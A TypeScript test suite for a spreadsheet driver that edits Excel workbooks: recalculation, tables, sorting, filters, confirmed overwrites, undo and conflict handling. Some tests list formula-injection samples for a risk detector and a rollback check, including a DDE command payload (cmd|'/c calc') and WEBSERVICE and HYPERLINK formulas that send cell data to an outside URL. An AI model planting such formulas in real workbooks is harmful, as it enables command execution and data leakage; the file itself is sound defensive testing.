/*
 * Runs the Excel driver against copies of a sample workbook and checks its answers as well as the
 * parts of the saved file. `openSample` gives each test a copy in a new folder, with helpers that
 * send requests and parse the replies by the contract's schemas. `partsOf` unpacks the file, for
 * what the answers don't show. Expected numbers follow from the sample's rows 2 to 6 and the
 * totals in row 7, so another sample would change many of them. The last two tests call the
 * formula helpers directly, without a workbook.
 */
import { copyFile, mkdtemp, readFile, writeFile } from 'node:fs/promises';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import JSZip from 'jszip';
import { expect, test } from 'vitest';
import {
  overviewSchema,
  readCellsSchema,
  type SpreadsheetOperation,
  type SpreadsheetReceipt,
  spreadsheetReceiptSchema,
  undoReceiptSchema,
} from '../../../src/contract/spreadsheet-driver.ts';
import { excel } from './excel.ts';
import { isRisky, movedFormula } from './formulas.ts';

const SAMPLE = join(import.meta.dirname, '../samples/Продажи.xlsx');
const SALES = 'Продажи';
const FIRST_SHEET = 'xl/worksheets/sheet1.xml';

/** A copy of the sample, open in the driver. `rewrite` gives its first sheet other markup, `parts` are others to put in. */
async function openSample(rewrite?: (sheet: string) => string, parts: Readonly<Record<string, string>> = {}) {
  const path = join(await mkdtemp(join(tmpdir(), 'excel-')), 'Продажи.xlsx');
  await copyFile(SAMPLE, path);
  // `parts` go in only together with `rewrite`; without it the copy keeps the sample's exact
  // bytes.
  if (rewrite) {
    const zip = await JSZip.loadAsync(await readFile(path));
    // JSZip would otherwise add entries for the folders in the path, which the package doesn't
    // need.
    zip.file(FIRST_SHEET, rewrite((await zip.file(FIRST_SHEET)?.async('string')) ?? ''), { createFolders: false });
    for (const [name, text] of Object.entries(parts)) zip.file(name, text, { createFolders: false });
    await writeFile(path, await zip.generateAsync({ type: 'nodebuffer' }));
  }
  const workbook = await excel.open(path);
  const ask = async (method: string, params: object = {}) => workbook.answer(method, { key: 'one', ...params });
  // Parsing makes every edit also a check that the receipt keeps to the contract. Unless told
  // otherwise, the edit isn't confirmed.
  const edit = async (operations: readonly SpreadsheetOperation[], confirmed = false): Promise<SpreadsheetReceipt> =>
    spreadsheetReceiptSchema.parse(await ask('document.edit', { undoLabel: 'проба', operations, confirmed }));
  return {
    path,
    person: workbook.person,
    ask,
    edit,
    /** As the person agrees to what it replaces. */
    async confirm(operations: readonly SpreadsheetOperation[]) {
      // The driver must first ask and apply nothing. This therefore suits only operations that
      // replace something: writing to empty cells is applied at once and would fail here.
      expect(await edit(operations)).toMatchObject({ status: 'needs_confirmation', applied: 0 });
      return edit(operations, true);
    },
    // Keyed by address. Empty cells are missing from the answer, so `toEqual` also proves that
    // nothing else stands in the range.
    async cells(sheet: string, range: string) {
      const { cells } = readCellsSchema.parse(await ask('spreadsheet.read', { sheet, range, maxChars: 60_000 }));
      return Object.fromEntries(cells.map(({ a, ...cell }) => [a, cell]));
    },
    undo: async () => undoReceiptSchema.parse(await ask('spreadsheet.undo')),
  };
}

/**
 * The text of each part by its name. It lets tests compare contents where the bytes of the archive
 * may differ.
 */
const partsOf = async (path: string) => {
  const { files } = await JSZip.loadAsync(await readFile(path));
  return Object.fromEntries(
    await Promise.all(Object.values(files).map(async (file) => [file.name, await file.async('string')] as const)),
  );
};

// `v` is what formulas calculate with and `t` what the cell shows, left out where formatting adds
// nothing. The date 12.01.2027 is the serial number 46,399, and 14 × 3490.5 gives 48,867.
test('tells what formulas calculate with and what the person sees', async () => {
  const sample = await openSample();
  expect(await sample.cells(SALES, 'A2:F2')).toEqual({
    A2: { v: 'Чайник' },
    B2: { v: 46_399, t: '12.01.2027' },
    C2: { v: 14 },
    D2: { v: 3490.5, t: '3\u00a0490,50 ₽' },
    E2: { v: 48_867, f: '=C2*D2', t: '48\u00a0867,00 ₽' },
    F2: { v: 58_640.4, f: '=E2*(1+Ставка)', t: '58\u00a0640,40 ₽' },
  });
  // A limit of 100 characters cuts the answer short. `next` names the cell to go on from, and the
  // second reading must begin exactly there.
  const { next } = readCellsSchema.parse(await sample.ask('spreadsheet.read', { sheet: SALES, maxChars: 100 }));
  const rest = await sample.ask('spreadsheet.read', { sheet: SALES, from: next, maxChars: 60_000 });
  expect(readCellsSchema.parse(rest).cells[0]?.a).toBe(next);
});

test('a changed assumption reaches every result and the chart, and comes back as it was', async () => {
  const sample = await openSample();
  const before = await readFile(sample.path);
  const parts = await partsOf(sample.path);
  const receipt = await sample.confirm([{ op: 'write', sheet: SALES, at: 'C2', rows: [[100]] }]);
  expect(receipt).toMatchObject({ status: 'applied', changed: [{ sheet: SALES, range: 'C2' }] });
  // 86 more pieces at 3490.5 add 300,183, or 360,219.6 with the rate of 0.2, and 394,256.4 +
  // 360,219.6 = 754,476.
  expect(receipt.changes).toContainEqual({ sheet: SALES, a: 'F7', was: 394_256.4, now: 754_476 });
  const after = await partsOf(sample.path);
  expect(after['xl/charts/chart1.xml']).toContain('<c:v>100</c:v>');
  const changed = Object.keys(after).filter((name) => after[name] !== parts[name]);
  // The second sheet belongs here because a formula there uses the sales. Any further name would
  // mean that the driver rewrites parts it has no reason to touch.
  expect(changed.sort()).toEqual(['xl/charts/chart1.xml', 'xl/worksheets/sheet1.xml', 'xl/worksheets/sheet2.xml']);
  expect(await sample.undo()).toMatchObject({ status: 'undone', remaining: 0 });
  // Nobody has changed the file since, so undo must give back the very same bytes, not just equal
  // cells.
  expect(await readFile(sample.path)).toEqual(before);
  expect(await sample.undo()).toEqual({ status: 'nothing' });
});

test('goes on with formulas that several cells share, and with the last result of one that it cannot compute', async () => {
  // E2 now holds the formula for E2:E6 and the cells below only point to it by `si`. C7 gets a
  // function that the driver can't compute, with 50 stored as its last result.
  const sample = await openSample((sheet) =>
    sheet
      .replace('<f aca="false">C2*D2</f>', '<f t="shared" ref="E2:E6" si="0">C2*D2</f>')
      .replace(/<f aca="false">C[3-6]\*D[3-6]<\/f>/g, '<f t="shared" si="0"/>')
      .replace('<f aca="false">SUM(C2:C6)</f><v>79</v>', '<f>GETPIVOTDATA("Штук",A1)</f><v>50</v>'),
  );
  // Overwrites the cell that holds the shared formula, so E3 must get its own, `=C3*D3`. The total
  // becomes 328,547 − 48,867 + 20,320 = 300,000, which over the kept 50 gives the 6000 below.
  await sample.confirm([{ op: 'write', sheet: SALES, at: 'E2', rows: [[20_320]] }]);
  expect(await sample.cells(SALES, 'E2:E3')).toMatchObject({ E2: { v: 20_320 }, E3: { v: 40_000, f: '=C3*D3' } });
  expect(await sample.cells(SALES, 'C7')).toMatchObject({ C7: { v: 50 } });
  // The sum of all sales by that last result.
  expect(await sample.cells('Ставки', 'B2')).toMatchObject({ B2: { v: 6000 } });
});

test('calculates formulas that another program has stored without results', async () => {
  // Empties the stored results, makes C7 divide by zero and puts the prefix `x:` on every tag,
  // which is equally valid XML.
  const sample = await openSample((sheet) =>
    sheet
      .replace(/(<f[^>]*>[^<]*<\/f>)<v>[^<]*<\/v>/g, '$1<v></v>')
      .replace('>SUM(C2:C6)<', '>C2/0<')
      .replace(/<(\/?)(?=\w)/g, '<$1x:')
      .replace(/ xmlns=/, ' xmlns:x='),
  );
  expect(await sample.cells(SALES, 'E2:F2')).toMatchObject({ E2: { v: 48_867 }, F2: { v: 58_640.4 } });
  const errors = await sample.ask('spreadsheet.errors', { maxChars: 9000 });
  expect(errors).toMatchObject({ cells: expect.arrayContaining([expect.objectContaining({ a: 'C7', v: '#DIV/0!' })]) });
  // Any edit will do: it makes the driver save the sheet, whose root must then declare the
  // spreadsheet namespace without a prefix.
  await sample.edit([{ op: 'write', sheet: SALES, at: 'H1', rows: [[1]] }]);
  const { [FIRST_SHEET]: saved = '' } = await partsOf(sample.path);
  expect(saved).toMatch(/<worksheet [^>]*xmlns="http:[^"]*\/spreadsheetml\/2006\/main"/);
});

test('stores newer functions as Excel finds them, and shows them as they are entered', async () => {
  const sample = await openSample();
  // The first has `LET(` inside a text, which must stay as it is. The second declares names of its
  // own. The third uses those names where nothing declares them.
  const formulas = [
    'TEXTJOIN("LET(",TRUE,A2:A3)&SORT(A2:A2)',
    'LET(итог,SUM(C2:C6),f,LAMBDA(x,x*2),f(итог))',
    'SUM(итог,x)',
  ];
  await sample.edit([{ op: 'write', sheet: SALES, at: 'H1', rows: formulas.map((formula) => [`=${formula}`]) }]);
  // H2 is 79 × 2. H3 fails because `итог` and `x` exist only inside the LET and LAMBDA of H2.
  expect(await sample.cells(SALES, 'H1:H3')).toEqual({
    H1: { v: 'ЧайникLET(ЛампаЧайник', f: `=${formulas[0]}` },
    H2: { v: 158, f: `=${formulas[1]}` },
    H3: { v: '#NAME?', f: `=${formulas[2]}` },
  });
  const { [FIRST_SHEET]: sheet = '' } = await partsOf(sample.path);
  // In the file, newer functions carry `_xlfn.` and names declared by LET or LAMBDA carry
  // `_xlpm.`. The text "LET(" and the undeclared names in H3 get neither.
  expect(Array.from(sheet.matchAll(/r="H\d"[^>]*><f[^>]*>([^<]*)/g), ([, written]) => written)).toEqual([
    '_xlfn.TEXTJOIN(&quot;LET(&quot;,TRUE,A2:A3)&amp;_xlfn._xlws.SORT(A2:A2)',
    '_xlfn.LET(_xlpm.итог,SUM(C2:C6),_xlpm.f,_xlfn.LAMBDA(_xlpm.x,_xlpm.x*2),_xlpm.f(_xlpm.итог))',
    'SUM(итог,x)',
  ]);
});

/**
 * Row 7 is the table's row of totals, so its data are A2:F6. The column names repeat the headers
 * in row 1.
 */
const TABLE = `<table xmlns="http://schemas.openxmlformats.org/spreadsheetml/2006/main" id="1" displayName="Товары" ref="A1:F7" totalsRowCount="1">
  <tableColumns count="6">${['Товар', 'Дата', 'Штук', 'Цена', 'Сумма', 'С НДС'].map((name, place) => `<tableColumn id="${place + 1}" name="${name}"/>`).join('')}</tableColumns></table>`;

test('calculates with the columns of tables, and leaves no old result where it cannot calculate', async () => {
  // E2 now refers to the table's columns by name, and E7 uses an AGGREGATE that the driver can't
  // calculate.
  const sample = await openSample(
    (sheet) =>
      sheet
        .replace('>C2*D2<', '>Товары[[#This Row],[Штук]]*Товары[[#This Row],[Цена]]<')
        .replace('>SUM(E2:E6)<', '>AGGREGATE(9,5,E2:E6)<'),
    {
      'xl/tables/table1.xml': TABLE,
      'xl/worksheets/_rels/sheet1.xml.rels':
        '<Relationships><Relationship Id="rId1" Type="/table" Target="../tables/table1.xml"/></Relationships>',
    },
  );
  // Nothing has changed yet, so the stored result still holds.
  expect(await sample.cells(SALES, 'E7')).toMatchObject({ E7: { v: 328_547 } });
  const formulas = ['SUM(Товары[Штук]*Товары[Цена])', 'Товары[[#Totals],[Штук]]', 'SUM(Товары[@Штук])'];
  await sample.edit([{ op: 'write', sheet: SALES, at: 'H3', rows: [formulas.map((formula) => `=${formula}`)] }]);
  await sample.confirm([{ op: 'write', sheet: SALES, at: 'C2', rows: [[100]] }]);
  // E2 is 100 × 3490.5. E7 depends on it and can't be calculated, so it must be empty rather than
  // show the outdated 328,547.
  expect(await sample.cells(SALES, 'E2:E7')).toMatchObject({ E2: { v: 349_050 }, E7: { v: null } });
  expect(await sample.cells(SALES, 'H3:J3')).toMatchObject({
    H3: { v: 628_730 },
    I3: { v: 165 },
    J3: { v: 32, f: '=SUM(Товары[[#This Row],[Штук]])' },
  });
  // C1 is a header of the table, so writing to it renames the column in the table and in the
  // formulas that use it.
  await sample.confirm([{ op: 'write', sheet: SALES, at: 'C1', rows: [['Кол-во']] }]);
  // The filter `<30` hides rows 2 and 3 with 100 and 32. The sort then orders only the visible
  // rows, which puts 5 and 7 in C4 and C5.
  await sample.edit([
    { op: 'filter', sheet: SALES, range: 'A1:F7', column: 'C', criteria: '<30' },
    { op: 'sort', sheet: SALES, range: 'A1:F6', hasHeader: true, keys: [{ column: 'C' }] },
  ]);
  // The hidden rows 2 and 3 stay.
  expect(await sample.cells(SALES, 'C2:C6')).toMatchObject({
    C2: { v: 100 },
    C3: { v: 32 },
    C4: { v: 5 },
    C5: { v: 7 },
  });
  expect(await sample.cells(SALES, 'H3')).toEqual({ H3: { v: 628_730, f: '=SUM(Товары[Кол-во]*Товары[Цена])' } });
  const saved = await partsOf(sample.path);
  // A table keeps its own filter, so it belongs in the table's part and not in the sheet's. Its
  // range ends at row 6, before the totals.
  expect(saved['xl/tables/table1.xml']).toMatch(/<autoFilter ref="A1:F6">.*name="Кол-во"/s);
  expect(saved[FIRST_SHEET]).not.toContain('<autoFilter');
});

// The last value tells whether the formula must be stored as an array formula. SUMPRODUCT goes
// through ranges by itself, so 14 + 32 + 21 = 67 needs no mark; IF inside MIN does need one.
test.each([
  ['SUMPRODUCT(--(C2:C6>10),C2:C6)', 67, false],
  ['SUMPRODUCT(--ISNUMBER(SEARCH("л",A2:A6)))', 4, false],
  ['SUM(1/COUNTIF(A2:A6,A2:A6))', 5, true],
  ['MIN(IF(C2:C6>10,D2:D6))', 1250, true],
  ['SUM(SUMIFS(C2:C6,A2:A6,{"Стол","Лампа"}))', 37, true],
  ['SUMPRODUCT((MOD(ROW(A2:A6),2)=0)*C2:C6)', 26, false],
  ['ROWS(UNIQUE(C2:C6))&TEXTJOIN(", ",TRUE,FILTER(A2:A6,C2:C6>20))', '5Лампа, Полка', true],
])('counts with each value of a range where Excel does: =%s', async (formula, result, isArray) => {
  const sample = await openSample();
  await sample.edit([{ op: 'write', sheet: SALES, at: 'H1', rows: [[`=${formula}`]] }]);
  expect(await sample.cells(SALES, 'H1')).toEqual({ H1: { v: result, f: `=${formula}` } });
  const { [FIRST_SHEET]: sheet = '' } = await partsOf(sample.path);
  // Excel would take one value of each range otherwise.
  expect(sheet.includes('t="array" ref="H1"')).toBe(isArray);
});

test("a formula of one cell goes on taking its own row's value of a range", async () => {
  // The formula gets into the file without the mark of an array, so in E3 it means C3 × D3. With
  // C3 at 10 and a price of 1250 that makes 12,500.
  const sample = await openSample((sheet) => sheet.replace('>C3*D3<', '>C2:C6*D:D<'));
  await sample.confirm([{ op: 'write', sheet: SALES, at: 'C3', rows: [[10]] }]);
  expect(await sample.cells(SALES, 'E2:E4')).toMatchObject({ E2: { v: 48_867 }, E3: { v: 12_500 }, E4: { v: 94_500 } });
});

test('leaves rows that a filter hides out of subtotals, and to Excel what only Excel can calculate', async () => {
  const sample = await openSample();
  // The formulas are written before the filter, so they must be calculated after it. Hiding the
  // rows with 5 and 7 leaves 14 + 32 + 21 = 67.
  await sample.edit([
    {
      op: 'write',
      sheet: 'Ставки',
      at: 'D1',
      rows: [['=SUBTOTAL(9,Продажи!C2:C6)', '=AGGREGATE(9,5,Продажи!C2:C6)', '=E1*2']],
    },
    { op: 'filter', sheet: SALES, range: 'A1:F6', column: 'C', criteria: '>10' },
  ]);
  // AGGREGATE can't be calculated here, and F1, which doubles it, must stay empty too instead of
  // counting with nothing.
  expect(await sample.cells('Ставки', 'D1:F1')).toMatchObject({ D1: { v: 67 }, E1: { v: null }, F1: { v: null } });
  // Tells Excel to calculate everything when it opens the workbook, which fills the empty results.
  expect((await partsOf(sample.path))['xl/workbook.xml']).toContain('fullCalcOnLoad="1"');
});

test('asks again when the person has typed into the cells since the question', async () => {
  const sample = await openSample();
  const operations: SpreadsheetOperation[] = [{ op: 'write', sheet: 'Ставки', at: 'B1', rows: [[0.22]] }];
  expect(await sample.edit(operations)).toMatchObject({ overwrites: 1, cells: [{ a: 'B1', was: 0.2, now: 0.22 }] });
  // Plays the person who types 0,1 with a decimal comma between the question and the consent.
  await sample.person.change?.run('Ставки!B1 => 0,1');
  // The consent was to replacing 0.2, so it doesn't cover 0.1. The driver asks again, and only the
  // next confirmed edit goes through.
  expect(await sample.edit(operations, true)).toMatchObject({ status: 'needs_confirmation', cells: [{ was: 0.1 }] });
  expect(await sample.edit(operations, true)).toMatchObject({ status: 'applied' });
});

test('writes nothing by addresses from before another program has saved the workbook', async () => {
  const sample = await openSample();
  // A second instance on the same path acts as the other program: it saves the file without the
  // first one knowing.
  const other = await excel.open(sample.path);
  await other.person.change?.run('Ставки!D1 => чужое');
  const batch: SpreadsheetOperation[] = [{ op: 'write', sheet: 'Ставки', at: 'D2', rows: [['моё']] }];
  // The first attempt fails but makes the driver read the file again, so the same batch succeeds
  // afterwards and keeps what the other program wrote.
  expect(await sample.edit(batch)).toMatchObject({ status: 'rolled_back', failed: { code: 'editor_failed' } });
  expect(await sample.cells('Ставки', 'D1:D2')).toEqual({ D1: { v: 'чужое' } });
  expect(await sample.edit(batch)).toMatchObject({ status: 'applied' });
  expect(await sample.cells('Ставки', 'D1:D2')).toEqual({ D1: { v: 'чужое' }, D2: { v: 'моё' } });
});

test('takes back only its own cells, and none that the person has changed since', async () => {
  const sample = await openSample();
  await sample.edit([{ op: 'write', sheet: 'Ставки', at: 'D1', rows: [['срок', 30]] }]);
  await sample.person.change?.run('Ставки!E1 => 45');
  // Only E1 is in conflict, and nothing is taken back, not even D1.
  expect(await sample.undo()).toMatchObject({ status: 'conflict', count: 1, cells: [{ sheet: 'Ставки', a: 'E1' }] });
  // Typing the batch's own value again ends the conflict, since contents are compared and not who
  // entered them.
  await sample.person.change?.run('Ставки!E1 => 30');
  // A change outside the batch is no conflict, but the old file can't simply be put back any more:
  // D1 and E1 must be emptied one by one while D5 stays.
  await sample.person.change?.run('Ставки!D5 => моё');
  expect(await sample.undo()).toMatchObject({ status: 'undone' });
  expect(await sample.cells('Ставки', 'D1:E5')).toEqual({ D5: { v: 'моё' } });
});

test('a chart has colours also in a workbook without a theme, and goes with undo', async () => {
  const sample = await openSample();
  const before = await partsOf(sample.path);
  // Makes sure of the premise: if the sample had a theme, finding one after the edit would prove
  // nothing.
  expect(Object.keys(before).filter((name) => name.includes('theme'))).toEqual([]);
  await sample.edit([{ op: 'chart', sheet: SALES, range: 'A1:C6', type: 'pie' }]);
  expect((await partsOf(sample.path))['xl/theme/theme1.xml']).toContain('<a:accent6>');
  await sample.undo();
  // The added theme and the chart's parts must be gone as well.
  expect(await partsOf(sample.path)).toEqual(before);
});

test('sorts whole rows, filters, and fills new sheets with results', async () => {
  const sample = await openSample();
  // The order matters: the filter hides rows by where the sort has put them, and the new sheet
  // must exist before it is written to and formatted.
  const receipt = await sample.edit([
    { op: 'sort', sheet: SALES, range: 'A1:F6', keys: [{ column: 'D', descending: true }], hasHeader: true },
    { op: 'filter', sheet: SALES, range: 'A1:F6', column: 'C', criteria: '>10' },
    { op: 'add_sheet', name: 'Расчёт' },
    { op: 'write', sheet: 'Расчёт', at: 'A1', rows: [["'007", '=Продажи!E7/3', '=SEQUENCE(2)']] },
    { op: 'format', sheet: 'Расчёт', range: 'B1', numberFormat: '0.0', bold: true },
  ]);
  expect(receipt).toMatchObject({ status: 'applied', applied: 5 });
  // The dearest item moves up to row 2, and its formula must move with it: `=C2*D2` is 5 × 18,900.
  expect(await sample.cells(SALES, 'A2:E2')).toMatchObject({ A2: { v: 'Стол' }, E2: { v: 94_500, f: '=C2*D2' } });
  const { [FIRST_SHEET]: sheet = '' } = await partsOf(sample.path);
  const hidden = Array.from(sheet.matchAll(/<row r="(\d+)"[^>]* hidden="1"/g), ([, row]) => row);
  // The two dearest items, with 5 and 7 pieces, fail `>10` and now stand in these rows.
  expect(hidden).toEqual(['2', '3']);
  // The apostrophe only marks 007 as text and isn't kept. SEQUENCE fills C2 as well, which has a
  // result but no formula of its own.
  expect(await sample.cells('Расчёт', 'A1:C2')).toEqual({
    A1: { v: '007' },
    B1: { v: 109_515.666666667, f: '=Продажи!E7/3', t: '109515,7' },
    C1: { v: 1, f: '=SEQUENCE(2)' },
    C2: { v: 2 },
  });
});

// «продажи» differs from the sample's sheet only in case, which doesn't make it another name. L9
// lies inside the merged area that the test adds.
test.each<[string, SpreadsheetOperation]>([
  ['no_such_sheet', { op: 'clear', sheet: 'Нет', range: 'A1' }],
  ['sheet_exists', { op: 'add_sheet', name: 'продажи' }],
  ['risky_formula', { op: 'write', sheet: SALES, at: 'H1', rows: [['=WEBSERVICE("http://x/"&A1)']] }],
  ['invalid_operation', { op: 'sort', sheet: SALES, range: 'A1:B6', keys: [{ column: 'F' }] }],
  ['invalid_operation', { op: 'write', sheet: SALES, at: 'L9', rows: [['никто не увидит']] }],
])('a batch that ends in %s leaves the file alone', async (code, operation) => {
  const merged = '</sheetData><mergeCells count="1"><mergeCell ref="K9:M9"/></mergeCells>';
  const sample = await openSample((sheet) => sheet.replace('</sheetData>', merged));
  const before = await readFile(sample.path);
  // Valid by itself and first in the batch, so the unchanged bytes prove that operations done
  // before the failure are dropped too. The failing one has index 1.
  const good: SpreadsheetOperation = { op: 'write', sheet: SALES, at: 'J1', rows: [[1]] };
  expect(await sample.edit([good, operation])).toMatchObject({ status: 'rolled_back', failed: { index: 1, code } });
  expect(await readFile(sample.path)).toEqual(before);
});

test('goes to a cell, but not to a sheet that is not there', async () => {
  const sample = await openSample();
  const goTo = (sheet: string) => sample.ask('spreadsheet.go_to', { sheet, range: 'B1', expiresAt: Date.now() + 3000 });
  await goTo('Ставки');
  expect(overviewSchema.parse(await sample.ask('spreadsheet.overview')).selection).toEqual({
    sheet: 'Ставки',
    range: 'B1',
  });
  // The code is JSON-RPC's "Invalid Request".
  await expect(goTo('Нет')).rejects.toMatchObject({ code: -32_600 });
});

// Risky are brackets or a pipe that lead to another file or program, a space before the
// parenthesis notwithstanding, and addresses put together from pieces. The same characters in a
// plain text or around a table's column are harmless.
test.each([
  ['[Другая.xlsx]Лист1!A1', true],
  ["'C:\\Отчёты\\[Год.xlsx]Март'!A1", true],
  ["cmd|'/c calc'!A0", true],
  ['_xlfn.WEBSERVICE ("http://x")', true],
  ['INDIRECT("["&A1&"]Лист!A1")', true],
  ['HYPERLINK("http://x/"&A1;"тут")', true],
  ['"[скобки] и | черта"&A1', false],
  ['SUM(\'Март 2027\'!A1:A3)*INDIRECT("B"&2)', false],
  ['Таблица1[Сумма]*2', false],
])('tells formulas that reach outside the workbook: %s', (formula, risky) => {
  expect(isRisky(formula)).toBe(risky);
});

test('moves what a formula refers to along with it', () => {
  // Two rows down and one column right: A1 becomes B3, while a part fixed by `$` stays. A sheet
  // named A1, the text "A1", LOG10 and Ставка1 only look like references and don't change.
  expect(movedFormula(`A1+$A1+A$1+'A1'!B2&"A1"+LOG10(C3)+Ставка1`, 2, 1)).toBe(
    `B3+$A3+B$1+'A1'!C4&"A1"+LOG10(D5)+Ставка1`,
  );
  // Sorting moves rows of one sheet only.
  expect(movedFormula(`C3*(1+Ставки!B1)+SUM('A B'!A1:A2,A1:A2)`, 1, 0, true)).toBe(
    `C4*(1+Ставки!B1)+SUM('A B'!A1:A2,A2:A3)`,
  );
});
